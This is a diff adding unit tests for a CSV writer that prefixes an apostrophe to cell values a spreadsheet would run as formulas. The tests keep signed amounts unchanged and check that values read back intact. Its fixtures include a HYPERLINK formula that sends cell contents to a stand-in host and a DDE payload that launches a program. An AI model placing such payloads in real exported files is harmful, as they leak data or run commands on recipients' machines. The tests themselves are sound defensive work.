@@ -28,6 +28,44 @@ describe('CSV writing', () => {
   });
 });
 
+describe('texts a spreadsheet would run', () => {
+  it.each([
+    [
+      'a formula',
+      '=HYPERLINK("http://x.example/?d="&A1,"open")',
+      `"'=HYPERLINK(""http://x.example/?d=""&A1,""open"")"`,
+    ],
+    ['a plus command', "+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"],
+    ['a minus formula', '-2+3', "'-2+3"],
+    ['an at sign', '@SUM(1+1)', "'@SUM(1+1)"],
+    ['a leading tab', '\t=1', "'\t=1"],
+    ['a leading CR', '\r=1', `"'\r=1"`],
+    ['a lone minus', '-', "'-"],
+    ['a phone number with blanks', '+961 3 123456', "'+961 3 123456"],
+    ['an apostrophe before a formula', "'=1", "''=1"],
+  ])('writes %s with a leading apostrophe', (_, value, written) => {
+    expect(writeCsv([['h'], [value]])).toBe(`h\r\n${written}`);
+  });
+
+  it.each([
+    ['a negative amount', '-12.50'],
+    ['a signed amount', '+5'],
+    ['an exponent', '-1e3'],
+    ['a negative zero', '-0.0'],
+    ['a formula sign inside', 'a=b+c'],
+    ['an apostrophe alone', "'quoted'"],
+    ['a plain text', 'Nadia Karam'],
+  ])('writes %s exactly as it is', (_, value) => {
+    expect(writeCsv([['h'], [value]])).toBe(`h\r\n${value}`);
+  });
+
+  it('reads every guarded text back as it was, so the table and the PDF show the values', () => {
+    const values = ['=1+1', "'=1", "''+x", '@me', '\tx', '\r=1', '-', '-12.50', "'", "'-3", 'x'];
+    const rows = [values.map((_, i) => `c${i}`), values];
+    expect(readCsv(writeCsv(rows))).toEqual(rows);
+  });
+});
+
 describe('rows of the export answer', () => {
   it("takes the heading from the first record's keys in their order; missing keys and nulls are empty, later keys dropped", () => {
     const rows = records(
